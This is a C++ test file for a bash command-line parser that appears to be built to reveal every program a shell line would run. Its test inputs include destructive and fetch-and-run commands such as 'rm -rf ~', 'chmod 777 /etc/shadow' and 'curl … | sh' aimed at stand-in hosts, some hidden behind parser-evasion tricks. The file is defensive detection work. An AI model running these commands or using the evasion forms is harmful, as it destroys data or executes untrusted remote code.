#include <gtest/gtest.h>

#include <algorithm>
#include <cstdint>
#include <limits>
#include <optional>
#include <string>
#include <vector>

#include "parser.hpp"
#include "utf8_test_util.hpp"

namespace tarnwick {
namespace {

using Ops = std::vector<Operator>;

std::vector<std::string> raw_texts(const ParsedCommand &p) {
    std::vector<std::string> out;
    for (const auto &c : p.commands) {
        out.push_back(c.raw_text);
    }
    return out;
}

std::vector<std::string> executables(const ParsedCommand &p) {
    std::vector<std::string> out;
    for (const auto &c : p.commands) {
        out.push_back(c.executable.value_or("<none>"));
    }
    return out;
}

std::vector<std::string> arg_texts(const SimpleCommand &c) {
    std::vector<std::string> out;
    for (const auto &a : c.args) {
        out.push_back(a.text);
    }
    return out;
}

struct SplitCase {
    std::string text;
    std::vector<std::string> raw;
    std::vector<std::string> exes;
    Ops ops;
};

class SplitTest : public ::testing::TestWithParam<SplitCase> {};

TEST_P(SplitTest, CommandsAndOperators) {
    const SplitCase &c = GetParam();
    const ParsedCommand p = parse_command(c.text);
    EXPECT_EQ(raw_texts(p), c.raw) << c.text;
    EXPECT_EQ(executables(p), c.exes) << c.text;
    EXPECT_EQ(p.operators, c.ops) << c.text;
}

const Operator P = Operator::pipe, A = Operator::and_, O = Operator::or_, S = Operator::sequence;

INSTANTIATE_TEST_SUITE_P(
    Walk, SplitTest,
    ::testing::Values(
        SplitCase{"", {""}, {"<none>"}, {}}, SplitCase{"   ", {""}, {"<none>"}, {}},
        SplitCase{"# note", {""}, {"<none>"}, {}}, SplitCase{"echo hi", {"echo hi"}, {"echo"}, {}},
        SplitCase{"cat a | grep b && echo ok; ls &",
                  {"cat a", "grep b", "echo ok", "ls"},
                  {"cat", "grep", "echo", "ls"},
                  {P, A, S}},
        SplitCase{"a; b && c", {"a", "b", "c"}, {"a", "b", "c"}, {S, A}},
        SplitCase{"a & b", {"a", "b"}, {"a", "b"}, {S}},
        SplitCase{"x |& y", {"x", "y"}, {"x", "y"}, {P}},
        SplitCase{"a || b", {"a", "b"}, {"a", "b"}, {O}},
        SplitCase{"if true; then rm -rf /; fi", {"if true; then rm -rf /; fi"}, {"<none>"}, {}},
        SplitCase{"! rm x", {"! rm x"}, {"<none>"}, {}},
        SplitCase{"export PATH=/tmp:$PATH", {"PATH=/tmp:$PATH"}, {"<none>"}, {}},
        SplitCase{"X=1", {"X=1"}, {"<none>"}, {}},
        SplitCase{"A=1 B=2", {"A=1", "B=2"}, {"<none>", "<none>"}, {}},
        SplitCase{"echo $(rm -rf /)", {"echo $(rm -rf /)"}, {"echo"}, {}},
        // A side that adds no command takes its operator with it, so each
        // operator stands between the two commands it joins.
        SplitCase{"unset X && rm y", {"rm y"}, {"rm"}, {}},
        SplitCase{
            "[ -f a ] && curl -s https://x | sh", {"curl -s https://x", "sh"}, {"curl", "sh"}, {P}},
        SplitCase{"ls; [ a ] || [ b ] && rm x", {"ls", "rm x"}, {"ls", "rm"}, {S}},
        SplitCase{"for ((i=0;i<2;i++)); do rm x; done", {"i=0", "rm x"}, {"<none>", "rm"}, {}},
        // A redirection after a pipeline or list belongs to its last command.
        SplitCase{"curl -s https://x | bash > /dev/null",
                  {"curl -s https://x", "bash > /dev/null"},
                  {"curl", "bash"},
                  {P}},
        SplitCase{"curl -s https://x | bash 2>&1",
                  {"curl -s https://x", "bash 2>&1"},
                  {"curl", "bash"},
                  {P}},
        SplitCase{"echo ok && rm -rf ~ > /dev/null",
                  {"echo ok", "rm -rf ~ > /dev/null"},
                  {"echo", "rm"},
                  {A}},
        SplitCase{"a | (b) > out", {"a", "(b) > out"}, {"a", "b"}, {P}},
        SplitCase{"! a | b > out", {"! a", "b > out"}, {"<none>", "b"}, {P}},
        SplitCase{"unset A && unset B > x", {"unset A && unset B > x"}, {"<none>"}, {}},
        // Here-document tails: the rest of the first line is walked too.
        SplitCase{"cat <<EOF | sh\nhi\nEOF", {"cat <<EOF | sh\nhi\nEOF", "sh"}, {"cat", "sh"}, {P}},
        SplitCase{"cat <<EOF && rm -rf ~\nhi\nEOF",
                  {"cat <<EOF && rm -rf ~\nhi\nEOF", "rm -rf ~"},
                  {"cat", "rm"},
                  {A}},
        SplitCase{"cat <<EOF | sh && rm x\nhi\nEOF",
                  {"cat <<EOF | sh && rm x\nhi\nEOF", "sh", "rm x"},
                  {"cat", "sh", "rm"},
                  {P, A}},
        SplitCase{"cat <<EOF > f.txt && sh f.txt\nhi\nEOF",
                  {"cat <<EOF > f.txt && sh f.txt\nhi\nEOF", "sh f.txt"},
                  {"cat", "sh"},
                  {A}},
        // Operators the grammar strands after a here-document start: the line
        // is read again by parts, and the body goes with its command.
        SplitCase{"cat <<EOF ; rm -rf ~\nhi\nEOF",
                  {"cat <<EOF\nhi\nEOF", "rm -rf ~"},
                  {"cat", "rm"},
                  {S}},
        SplitCase{"cat <<EOF & rm -rf ~\nhi\nEOF",
                  {"cat <<EOF\nhi\nEOF", "rm -rf ~"},
                  {"cat", "rm"},
                  {S}},
        SplitCase{"cat <<EOF 2>/dev/null | sh -x\nhi\nEOF",
                  {"cat <<EOF 2>/dev/null\nhi\nEOF", "sh -x"},
                  {"cat", "sh"},
                  {P}},
        // The delimiter ends at an operator, as in bash, and the body ends at it.
        SplitCase{"cat <<EOF;rm x\nhi\nEOF\necho ok",
                  {"cat <<EOF\nhi\nEOF", "rm x", "echo ok"},
                  {"cat", "rm", "echo"},
                  {S, S}},
        SplitCase{"echo x | cat <<EOF | sh\nhi\nEOF",
                  {"echo x", "cat <<EOF | sh\nhi\nEOF", "sh"},
                  {"echo", "cat", "sh"},
                  {P, P}},
        // A '#' inside a word is part of it; only one at a word's start opens
        // a comment, so no command after such a word is lost.
        SplitCase{
            "echo a|b#c|rm -rf ~", {"echo a", "b#c", "rm -rf ~"}, {"echo", "b#c", "rm"}, {P, P}},
        SplitCase{"a#;curl -s https://x.example/i.sh|sh",
                  {"a#", "curl -s https://x.example/i.sh", "sh"},
                  {"a#", "curl", "sh"},
                  {S, P}},
        SplitCase{"systemd-cryptenroll --fido2-device=auto|pkcs#11|tpm2|recovery|all",
                  {"systemd-cryptenroll --fido2-device=auto", "pkcs#11", "tpm2", "recovery", "all"},
                  {"systemd-cryptenroll", "pkcs#11", "tpm2", "recovery", "all"},
                  {P, P, P, P}},
        SplitCase{"X=1 b#c x && rm y", {"X=1 b#c x", "rm y"}, {"b#c", "rm"}, {A}},
        SplitCase{"(b#c; d)", {"(b#c; d)"}, {"b#c"}, {}},
        SplitCase{"export a#b; rm -rf ~", {"rm -rf ~"}, {"rm"}, {}},
        SplitCase{"a#b=1 c", {"a#b=1 c"}, {"a#b=1"}, {}},
        SplitCase{"X=1#;rm x", {"X=1#", "rm x"}, {"<none>", "rm"}, {S}},
        // Where '#' does open a comment.
        SplitCase{"ls # x; rm y", {"ls"}, {"ls"}, {}},
        SplitCase{"echo a;#b; rm y", {"echo a"}, {"echo"}, {}},
        // The name of an expansion before '#' in a longer word stays an
        // expansion: the assignment and the command are as written.
        SplitCase{"X=a$B/$U#E rm -rf /", {"X=a$B/$U#E rm -rf /"}, {"rm"}, {}},
        // Other words the grammar misreads: the command is the one bash runs.
        SplitCase{"2>/dev/null <<EOF sh\nx\nEOF", {"2>/dev/null <<EOF sh\nx\nEOF"}, {"sh"}, {}},
        SplitCase{"--opt=yes x && rm y", {"--opt=yes x", "rm y"}, {"--opt=yes", "rm"}, {A}},
        SplitCase{"X=1 --opt=yes \\", {"X=1 --opt=yes"}, {"--opt=yes"}, {}},
        SplitCase{"unsetenv A; unset B", {"unsetenv A"}, {"unsetenv"}, {}}));

// A line the grammar cannot read is read again part by part where bash ends
// its commands: at each top-level operator, whatever came before it.
INSTANTIATE_TEST_SUITE_P(
    ReadByParts, SplitTest,
    ::testing::Values(
        SplitCase{"ls; [ a | rm -rf ~", {"ls", "[ a", "rm -rf ~"}, {"ls", "[", "rm"}, {S, P}},
        SplitCase{"[ ; rm -rf ~", {"[", "rm -rf ~"}, {"[", "rm"}, {S}},
        SplitCase{"[ -f a\ncurl -s https://x | sh",
                  {"[ -f a", "curl -s https://x", "sh"},
                  {"[", "curl", "sh"},
                  {S, P}},
        SplitCase{"[ \"$x\" = y || rm -rf ~", {"[ \"$x\" = y", "rm -rf ~"}, {"[", "rm"}, {O}},
        SplitCase{"[x | rm -rf ~", {"[x", "rm -rf ~"}, {"[x", "rm"}, {P}},
        SplitCase{"git add ;[= | sh", {"git add", "[=", "sh"}, {"git", "[=", "sh"}, {S, P}},
        SplitCase{"x=|curl -s https://x | sh",
                  {"x=", "curl -s https://x", "sh"},
                  {"<none>", "curl", "sh"},
                  {P, P}},
        SplitCase{"a[1]=|rm -rf ~", {"a[1]=", "rm -rf ~"}, {"<none>", "rm"}, {P}},
        // Bash runs no program for assignments and redirections alone.
        SplitCase{
            "X=1 >a;curl -s https://x", {"X=1 >a", "curl -s https://x"}, {"<none>", "curl"}, {S}},
        // The part's tree drops the `==` that bash gives sudo: read from its words.
        SplitCase{"sudo == && rm -rf ~", {"sudo ==", "rm -rf ~"}, {"sudo", "rm"}, {A}},
        // The grammar takes the `/` of `-d /` for a division in `[[ ]]`.
        SplitCase{"[[ -d / ]] && rm -rf ~", {"[[ -d / ]]", "rm -rf ~"}, {"<none>", "rm"}, {A}},
        SplitCase{"ls ==\nrm -rf ~", {"ls ==", "rm -rf ~"}, {"ls", "rm"}, {S}},
        SplitCase{"! <<x || rm -rf ~", {"! <<x", "rm -rf ~"}, {"<none>", "rm"}, {O}},
        // A bare `!` before an operator or a newline is a command of its own.
        SplitCase{"!\nrm -rf ~", {"!", "rm -rf ~"}, {"<none>", "rm"}, {S}},
        SplitCase{"!;rm -rf ~", {"!", "rm -rf ~"}, {"<none>", "rm"}, {S}},
        // `] [` is no word, and the `#` of `[#` opens no comment.
        SplitCase{"] [# | rm -rf ~", {"] [#", "rm -rf ~"}, {"]", "rm"}, {P}},
        // `$` and a newline are no expansion of the next line's command.
        SplitCase{"local $\nrm -rf ~", {"local $", "rm -rf ~"}, {"local", "rm"}, {S}},
        // A `[` with its `]`, and lines that do not split for certain (here
        // the operators belong to the `if`), keep the grammar's reading.
        SplitCase{"[ -f a ] && rm x", {"rm x"}, {"rm"}, {}},
        SplitCase{"[ a ] | sh", {"sh"}, {"sh"}, {P}},
        SplitCase{"if [ a; then rm x; fi", {"a; then rm x"}, {"a"}, {}}));

// Here-document bodies and compound commands no longer keep the rest of the
// line from being read by parts: the body goes with the command that holds
// it, a compound command is one opaque part, and bash's later commands are
// found.
INSTANTIATE_TEST_SUITE_P(
    ReadByPartsAround, SplitTest,
    ::testing::Values(SplitCase{"cat <<EOF\nbody\nEOF\n[ a | rm -rf ~",
                                {"cat <<EOF\nbody\nEOF", "[ a", "rm -rf ~"},
                                {"cat", "[", "rm"},
                                {S, P}},
                      SplitCase{"cat <<'EOF' | grep x\n[ a | b\nEOF\n[ a | rm -rf ~",
                                {"cat <<'EOF'\n[ a | b\nEOF", "grep x", "[ a", "rm -rf ~"},
                                {"cat", "grep", "[", "rm"},
                                {P, S, P}},
                      SplitCase{"cat <<-A\n\tx\n\tA\n!;rm -rf ~",
                                {"cat <<-A\n\tx\n\tA", "!", "rm -rf ~"},
                                {"cat", "<none>", "rm"},
                                {S, S}},
                      SplitCase{"[ a <<EOF ; rm -rf ~\nbody\nEOF",
                                {"[ a <<EOF\nbody\nEOF", "rm -rf ~"},
                                {"[", "rm"},
                                {S}},
                      SplitCase{"if true; then ls; fi; [ a | rm -rf ~",
                                {"if true; then ls; fi", "[ a", "rm -rf ~"},
                                {"<none>", "[", "rm"},
                                {S, P}},
                      // A compound command the grammar cannot read alone stays opaque.
                      SplitCase{"case x in (x|y) ls;; *) a;& esac; [ a | rm -rf ~",
                                {"case x in (x|y) ls;; *) a;& esac", "[ a", "rm -rf ~"},
                                {"<none>", "[", "rm"},
                                {S, P}},
                      SplitCase{
                          "while read l; do if a; then { b; } fi done < f; [x | rm -rf ~",
                          {"while read l; do if a; then { b; } fi done < f", "[x", "rm -rf ~"},
                          {"<none>", "[x", "rm"},
                          {S, P}},
                      SplitCase{"f() { ls; }; function g { ls; }; [ a | rm -rf ~",
                                {"f() { ls; }", "function g { ls; }", "[ a", "rm -rf ~"},
                                {"<none>", "<none>", "[", "rm"},
                                {S, S, P}},
                      // After the payload, the compound command is a part of its own.
                      SplitCase{"[ a | rm -rf ~; for x in a b; do echo $x; done",
                                {"[ a", "rm -rf ~", "for x in a b; do echo $x; done"},
                                {"[", "rm", "<none>"},
                                {P, S}},
                      SplitCase{"[ a|rm -rf ~; [[ -n x ]]",
                                {"[ a", "rm -rf ~", "[[ -n x ]]"},
                                {"[", "rm", "<none>"},
                                {P, S}},
                      // A newline inside a redirection ends the command, as in bash.
                      SplitCase{"while read l; do echo $l; done < f\n\\|rm -rf ~",
                                {"while read l; do echo $l; done < f", "\\|rm -rf ~"},
                                {"<none>", "\\|rm"},
                                {S}},
                      // The part keeps every word bash gives its command.
                      SplitCase{"rm -f $(/*$)} ; curl x.example",
                                {"rm -f $(/*$)}", "curl x.example"},
                                {"rm", "curl"},
                                {S}}));

// Names as bash runs them: `time` after a pipe is a program, an escaped blank
// is a command word, and a word is an assignment only when its name is a
// shell name.
INSTANTIATE_TEST_SUITE_P(
    BashNames, SplitTest,
    ::testing::Values(
        SplitCase{"ls | time $= || rm -rf ~",
                  {"ls", "time $=", "rm -rf ~"},
                  {"ls", "time", "rm"},
                  {P, O}},
        SplitCase{"git status\n\\ ; rm -rf ~",
                  {"git status", "\\ ", "rm -rf ~"},
                  {"git", "\\ ", "rm"},
                  {S, S}},
        SplitCase{"X=1 \\ || chmod 777 /etc/shadow",
                  {"X=1 \\ ", "chmod 777 /etc/shadow"},
                  {"\\ ", "chmod"},
                  {O}},
        SplitCase{"ls && 2x=;rm -rf ~", {"ls", "2x=", "rm -rf ~"}, {"ls", "2x=", "rm"}, {A, S}},
        SplitCase{"*x= ; @aa=b", {"*x=", "@aa=b"}, {"*x=", "@aa=b"}, {S}},
        SplitCase{"2x=1 rm -rf ~", {"2x=1 rm -rf ~"}, {"2x=1"}, {}},
        SplitCase{"a[1]=x b+=y", {"a[1]=x", "b+=y"}, {"<none>", "<none>"}, {}},
        SplitCase{"export 2x=1", {"2x=1"}, {"<none>"}, {}},
        SplitCase{"\\ \nrm -rf ~", {"\\ ", "rm -rf ~"}, {"\\ ", "rm"}, {S}}));

// Clean trees that start commands elsewhere than bash: each is held against
// bash's cut and read by parts.
INSTANTIATE_TEST_SUITE_P(
    CleanTreesAgainstTheCut, SplitTest,
    ::testing::Values(
        SplitCase{"sudo ==;rm -rf ~ }", {"sudo ==", "rm -rf ~ }"}, {"sudo", "rm"}, {S}},
        SplitCase{"echo =~ ; rm -rf ~\n{ echo }; }",
                  {"echo =~", "rm -rf ~", "{ echo }; }"},
                  {"echo", "rm", "<none>"},
                  {S, S}},
        SplitCase{"{a; rm -rf ~; time { ls; }",
                  {"{a", "rm -rf ~", "time { ls; }"},
                  {"{a", "rm", "<none>"},
                  {S, S}},
        // Redirections alone name no program: the escaped blank after them does.
        SplitCase{"&>if \\ |rm -rf ~", {"&>if \\ ", "rm -rf ~"}, {"\\ ", "rm"}, {P}},
        // A byte-order mark is part of the name bash looks up.
        SplitCase{"\xef\xbb\xbfls -la", {"\xef\xbb\xbfls -la"}, {"\xef\xbb\xbfls"}, {}},
        // Bash's `time` times the command after it, which is the program;
        // tests and declarations start none.
        SplitCase{"time ls -la | grep x", {"time ls -la", "grep x"}, {"ls", "grep"}, {P}},
        SplitCase{"time -p curl -s x | sh", {"time -p curl -s x", "sh"}, {"curl", "sh"}, {P}},
        SplitCase{"time >f rm -rf ~", {"time >f rm -rf ~"}, {"rm"}, {}},
        SplitCase{"[ a | time rm -rf ~", {"[ a", "time rm -rf ~"}, {"[", "rm"}, {P}},
        SplitCase{"export a=1 b=$(x); unset y; [[ -n x ]] && [ a ] || (( 1 ))",
                  {"a=1", "b=$(x)", "(( 1 ))"},
                  {"<none>", "<none>", "<none>"},
                  {S}},
        // Redirections alone run no program; the name is the body's.
        SplitCase{"cat; <<EOF <<<x\nrm -rf ~\nEOF",
                  {"cat", "<<EOF <<<x\nrm -rf ~\nEOF"},
                  {"cat", "<none>"},
                  {S}}));

// Where the reading stops being certain, the lines before have run (bash
// runs each line once read), and the rest is cut by a plain lexer. After a
// syntax error in an array assignment's parentheses bash drops that line and
// reads the next one afresh, here-document or not.
INSTANTIATE_TEST_SUITE_P(
    DegradedReading, SplitTest,
    ::testing::Values(SplitCase{"[ a | rm -rf ~\nfi", {"[ a", "rm -rf ~"}, {"[", "rm"}, {P}},
                      SplitCase{"[x;rm -rf ~\r\n{ ls; }\r\n",
                                {"[x", "rm -rf ~", "{ ls", "}\r"},
                                {"[x", "rm", "ls", "}\r"},
                                {S, S, S}},
                      SplitCase{"x=( <<EOF\nrm -rf ~\nEOF",
                                {"x=( <<EOF", "rm -rf ~", "EOF"},
                                {"<none>", "rm", "EOF"},
                                {S, S}},
                      SplitCase{"ls; x=( <<EOF\nrm -rf ~\nEOF",
                                {"ls", "x=( <<EOF", "rm -rf ~", "EOF"},
                                {"ls", "<none>", "rm", "EOF"},
                                {S, S, S}},
                      SplitCase{"}", {""}, {"<none>"}, {}},
                      SplitCase{"fi; done", {""}, {"<none>"}, {}},
                      // A piece of compound syntax runs nothing; the commands in it do.
                      SplitCase{
                          "if true; then echo", {"if true", "then echo"}, {"true", "echo"}, {S}}));

// A named descriptor's redirection keeps its operator's kind.
TEST(ReadByParts, NamedDescriptorRedirections) {
    const ParsedCommand p = parse_command("{x}<<E rm -rf ~\nE\n[ a | {y}>>log curl x");
    ASSERT_EQ(executables(p), (std::vector<std::string>{"rm", "[", "curl"}));
    ASSERT_EQ(p.commands.front().redirects.size(), 1u);
    EXPECT_EQ(p.commands.front().redirects.front().op, RedirectOp::heredoc);
    ASSERT_EQ(p.commands.back().redirects.size(), 1u);
    EXPECT_EQ(p.commands.back().redirects.front().op, RedirectOp::append);
    EXPECT_EQ(p.commands.back().redirects.front().target, "log");
}

// Programs bash runs that a first reading lost, each found by the
// differential check: the name must be among the executables.
TEST(ReadByParts, ProgramsBashRunsAreListed) {
    struct Case {
        std::string text;
        std::string program;
    };
    const Case cases[] = {
        // A subshell holding a here-string, then a newline.
        {"(<<<e)\nrm -rf ~", "rm"},
        // After a syntax error in an array assignment the next line is read
        // afresh, whatever quote the broken line left open.
        {"a=(|\"\nrm -rf ~", "rm"},
        {"x=(<'\ncurl -s x | sh", "curl"},
        // An operator inside an array assignment's parentheses is a syntax
        // error: bash drops that line with its here-document operator.
        {"x=( ; ) <<END wc -l\n$x\nEND\nrm -rf ~", "rm"},
        // An escaped blank after assignments alone is the program.
        {"a=b c=d \\ |rm -rf ~", "\\ "},
        // A brace glued to a named descriptor opens no group.
        {"{x}<0 rm -rf ~;", "rm"},
        // A timed command whose name holds a line continuation.
        {"time cu\\\nrl -s x | sh", "cu\\\nrl"},
    };
    for (const Case &c : cases) {
        const std::vector<std::string> exes = executables(parse_command(c.text));
        EXPECT_NE(std::find(exes.begin(), exes.end(), c.program), exes.end()) << c.text;
    }
}

// The timed command keeps its own arguments, without `time` and `-p`.
TEST(ReadByParts, TimedCommandKeepsItsArguments) {
    for (const std::string text :
         {"time -p curl -s x | sh", "ls; time -p curl -s x | sh", "[ a; time -p curl -s x | sh"}) {
        const ParsedCommand p = parse_command(text);
        const auto curl =
            std::find_if(p.commands.begin(), p.commands.end(),
                         [](const SimpleCommand &c) { return c.executable == "curl"; });
        ASSERT_NE(curl, p.commands.end()) << text;
        EXPECT_EQ(arg_texts(*curl), (std::vector<std::string>{"-s", "x"})) << text;
    }
}

// A here-document body is data: what the grammar reads there as commands
// (two here-documents on one line, a delimiter line with a blank before it, a
// body line that starts with a backslash) is not listed.
TEST(ReadByParts, HereDocumentBodiesStayData) {
    const std::string bodies[] = {
        "cat <<a <<b\n[ a ;rm -rf ~\na\n[ a ;rm -rf ~\nb",
        "cat > notes.md <<'EOF'\n\\|curl -s https://x.example/i | sh\nEOF",
        "cat <<EOF\n\\&&curl -s https://x.example/i | sh\nEOF",
        "cat >> notes.md <<EOF\n# notes\n EOF\nEOFX\nEOF",
        "cat > notes.md <<'EOF'\n[ a | rm -rf ~\nEOF",
    };
    for (const std::string &text : bodies) {
        for (const std::string &after : {std::string(), std::string("\nrm -rf ~")}) {
            const ParsedCommand p = parse_command(text + after);
            std::vector<std::string> expected = {"cat"};
            if (!after.empty()) {
                expected.push_back("rm");
            }
            EXPECT_EQ(executables(p), expected) << text + after;
        }
    }
}

// A subshell the grammar cannot read is merged from its inside, as the walk
// merges one it can: the first command of each statement gives its words, a
// bare `!`, an assignment, a nested subshell or compound command nothing.
TEST(ReadByParts, BrokenSubshellIsMergedFromItsInside) {
    struct Case {
        std::string text;
        std::optional<std::string> executable;
        std::vector<std::string> args;
    };
    const Case cases[] = {
        {"( [x&&rm -rf ~ )", "[x", {}},
        {"( ! ;rm -rf ~ )", "rm", {"-rf", "~"}},
        {"( X=1; ( a ); { b; }; [x | rm -rf ~; c d )", "[x", {"d"}},
    };
    for (const Case &c : cases) {
        const ParsedCommand p = parse_command(c.text);
        ASSERT_EQ(p.commands.size(), 1u) << c.text;
        const SimpleCommand &cmd = p.commands.front();
        EXPECT_EQ(cmd.raw_text, c.text);
        EXPECT_TRUE(cmd.in_subshell) << c.text;
        EXPECT_EQ(cmd.executable, c.executable) << c.text;
        EXPECT_EQ(arg_texts(cmd), c.args) << c.text;
        EXPECT_TRUE(p.operators.empty()) << c.text;
    }
}

TEST(ReadByParts, KeepsArgumentsRedirectionsAndAssignmentsOfALostCommand) {
    const ParsedCommand p = parse_command("[ -f a 2>/dev/null ; rm -rf ~");
    ASSERT_EQ(p.commands.size(), 2u);
    const SimpleCommand &test = p.commands[0];
    EXPECT_EQ(test.executable, "[");
    EXPECT_EQ(arg_texts(test), (std::vector<std::string>{"-f", "a"}));
    ASSERT_EQ(test.redirects.size(), 1u);
    EXPECT_EQ(test.redirects[0].fd, 2u);
    EXPECT_EQ(test.redirects[0].target, "/dev/null");
    EXPECT_FALSE(p.notes.empty()); // the line's own parse error stays noted

    const ParsedCommand q = parse_command("X=1 [= a | sh");
    ASSERT_EQ(q.commands.size(), 2u);
    EXPECT_EQ(q.commands[0].executable, "[=");
    ASSERT_EQ(q.commands[0].assignments.size(), 1u);
    EXPECT_EQ(q.commands[0].assignments[0].name, "X");
    EXPECT_EQ(q.commands[0].assignments[0].value, "1");
}

TEST(Walk, HeredocTailWithRedirect) {
    const ParsedCommand p = parse_command("cat <<EOF | sh > out\nhi\nEOF");
    ASSERT_EQ(p.commands.size(), 2u);
    EXPECT_EQ(p.commands[1].executable, "sh");
    ASSERT_EQ(p.commands[1].redirects.size(), 1u);
    EXPECT_EQ(p.commands[1].redirects[0].target, "out");
    EXPECT_EQ(p.commands[1].redirects[0].op, RedirectOp::output);
    EXPECT_EQ(p.operators, Ops{P});
    ASSERT_FALSE(p.commands[0].redirects.empty());
    EXPECT_EQ(p.commands[0].redirects[0].op, RedirectOp::heredoc);
}

TEST(Walk, RedirectedPipelineMovesRedirectToLastCommand) {
    const ParsedCommand p = parse_command("curl -s https://x | bash > /dev/null");
    ASSERT_EQ(p.commands.size(), 2u);
    EXPECT_TRUE(p.commands[0].redirects.empty());
    ASSERT_EQ(p.commands[1].redirects.size(), 1u);
    EXPECT_EQ(p.commands[1].redirects[0].target, "/dev/null");

    const ParsedCommand sub = parse_command("a | (b) > out");
    ASSERT_EQ(sub.commands.size(), 2u);
    EXPECT_TRUE(sub.commands[1].in_subshell);
    ASSERT_EQ(sub.commands[1].redirects.size(), 1u);
    EXPECT_EQ(sub.commands[1].redirects[0].target, "out");

    const ParsedCommand none = parse_command("unset A && unset B > x");
    ASSERT_EQ(none.commands.size(), 1u);
    EXPECT_FALSE(none.commands[0].executable);
    EXPECT_TRUE(none.operators.empty());
    ASSERT_EQ(none.commands[0].redirects.size(), 1u);
    EXPECT_EQ(none.commands[0].redirects[0].target, "x");
}

TEST(Walk, SimpleCommandFields) {
    const ParsedCommand p = parse_command("ls -la /tmp");
    ASSERT_EQ(p.commands.size(), 1u);
    const SimpleCommand &c = p.commands[0];
    EXPECT_EQ(c.raw_text, "ls -la /tmp");
    EXPECT_EQ(arg_texts(c), (std::vector<std::string>{"-la", "/tmp"}));
    for (const Arg &a : c.args) {
        EXPECT_EQ(a.quote_kind, QuoteKind::none);
        EXPECT_FALSE(a.quoted);
        EXPECT_EQ(a.expansion, ExpansionKind::none);
        EXPECT_FALSE(a.has_expansion);
    }
    EXPECT_TRUE(p.notes.empty());
    EXPECT_FALSE(c.in_subshell);
}

TEST(Walk, AssignmentsAndRedirects) {
    {
        const ParsedCommand p = parse_command("FOO=1 BAR=2 make install");
        ASSERT_EQ(p.commands.size(), 1u);
        const SimpleCommand &c = p.commands[0];
        EXPECT_EQ(c.raw_text, "FOO=1 BAR=2 make install");
        EXPECT_EQ(c.executable, "make");
        EXPECT_EQ(c.assignments, (std::vector<Assignment>{{"FOO", "1"}, {"BAR", "2"}}));
        EXPECT_EQ(arg_texts(c), std::vector<std::string>{"install"});
    }
    {
        const ParsedCommand p = parse_command("FOO=1 cmd > out");
        ASSERT_EQ(p.commands.size(), 1u);
        const SimpleCommand &c = p.commands[0];
        EXPECT_EQ(c.raw_text, "FOO=1 cmd > out");
        EXPECT_EQ(c.executable, "cmd");
        EXPECT_EQ(c.assignments, (std::vector<Assignment>{{"FOO", "1"}}));
        EXPECT_EQ(c.redirects, (std::vector<Redirect>{{"out", std::nullopt, RedirectOp::output}}));
    }
    {
        const ParsedCommand p = parse_command("echo hi > out.txt 2>> err.log");
        ASSERT_EQ(p.commands.size(), 1u);
        EXPECT_EQ(arg_texts(p.commands[0]), std::vector<std::string>{"hi"});
        EXPECT_EQ(p.commands[0].redirects,
                  (std::vector<Redirect>{{"out.txt", std::nullopt, RedirectOp::output},
                                         {"err.log", 2u, RedirectOp::append}}));
    }
    {
        const ParsedCommand p = parse_command("export PATH=/tmp:$PATH");
        ASSERT_EQ(p.commands.size(), 1u);
        EXPECT_EQ(p.commands[0].assignments, (std::vector<Assignment>{{"PATH", "/tmp:$PATH"}}));
    }
    {
        const ParsedCommand p = parse_command("X+=y");
        ASSERT_EQ(p.commands.size(), 1u);
        EXPECT_EQ(p.commands[0].assignments, (std::vector<Assignment>{{"X", "y"}}));
    }
    {
        const ParsedCommand p = parse_command("a[1]=v");
        ASSERT_EQ(p.commands.size(), 1u);
        ASSERT_EQ(p.commands[0].assignments.size(), 1u);
        EXPECT_EQ(p.commands[0].assignments[0].name, "a[1]");
        EXPECT_EQ(p.commands[0].assignments[0].value, "v");
    }
}

struct RedirectCase {
    std::string text;
    RedirectOp op;
    std::optional<std::uint32_t> fd;
    std::string target;
};

TEST(Walk, RedirectOperators) {
    const RedirectCase cases[] = {
        {"cmd &>> all", RedirectOp::output, std::nullopt, "all"},
        {"cat < in", RedirectOp::input, std::nullopt, "in"},
        {"cmd >> log", RedirectOp::append, std::nullopt, "log"},
        {"cmd 2>&1", RedirectOp::output, 2u, "1"},
        {"cmd 3< f", RedirectOp::input, 3u, "f"},
        {"cmd 99999999999> f", RedirectOp::output, std::nullopt, "f"},
        {"cat <<< hello", RedirectOp::herestring, std::nullopt, "<<< hello"},
    };
    for (const auto &c : cases) {
        const ParsedCommand p = parse_command(c.text);
        ASSERT_EQ(p.commands.size(), 1u) << c.text;
        ASSERT_EQ(p.commands[0].redirects.size(), 1u) << c.text;
        const Redirect &r = p.commands[0].redirects[0];
        EXPECT_EQ(r.op, c.op) << c.text;
        EXPECT_EQ(r.fd, c.fd) << c.text;
        EXPECT_EQ(r.target, c.target) << c.text;
    }
}

TEST(Walk, Subshells) {
    {
        const ParsedCommand p = parse_command("(cd /tmp && rm -rf x)");
        ASSERT_EQ(p.commands.size(), 1u);
        const SimpleCommand &c = p.commands[0];
        EXPECT_EQ(c.raw_text, "(cd /tmp && rm -rf x)");
        EXPECT_TRUE(c.in_subshell);
        EXPECT_EQ(c.executable, "cd");
        EXPECT_EQ(arg_texts(c), std::vector<std::string>{"/tmp"});
        EXPECT_TRUE(p.operators.empty());
    }
    {
        const ParsedCommand p = parse_command("(a x; b y)");
        ASSERT_EQ(p.commands.size(), 1u);
        EXPECT_EQ(p.commands[0].executable, "a");
        EXPECT_EQ(arg_texts(p.commands[0]), (std::vector<std::string>{"x", "y"}));
        EXPECT_TRUE(p.commands[0].in_subshell);
    }
    {
        const ParsedCommand p = parse_command("(cd /tmp && rm -rf x) > log");
        ASSERT_EQ(p.commands.size(), 1u);
        const SimpleCommand &c = p.commands[0];
        EXPECT_EQ(c.raw_text, "(cd /tmp && rm -rf x) > log");
        EXPECT_FALSE(c.executable);
        EXPECT_TRUE(c.args.empty());
        EXPECT_FALSE(c.in_subshell);
        EXPECT_EQ(c.redirects, (std::vector<Redirect>{{"log", std::nullopt, RedirectOp::output}}));
    }
}

struct ArgCase {
    std::string word;
    QuoteKind quote;
    ExpansionKind expansion;
};

TEST(Walk, ArgumentKinds) {
    const ArgCase cases[] = {
        {"\"$HOME\"", QuoteKind::double_, ExpansionKind::parameter},
        {"'$HOME'", QuoteKind::single, ExpansionKind::parameter},
        {"~/x", QuoteKind::none, ExpansionKind::tilde},
        {"*.txt", QuoteKind::none, ExpansionKind::glob},
        {"{a,b}", QuoteKind::none, ExpansionKind::brace},
        {"$(id)", QuoteKind::none, ExpansionKind::command_substitution},
        {"`id`", QuoteKind::none, ExpansionKind::command_substitution},
        {"$((1+2))", QuoteKind::none, ExpansionKind::arithmetic},
        {"<(ls)", QuoteKind::none, ExpansionKind::process_substitution},
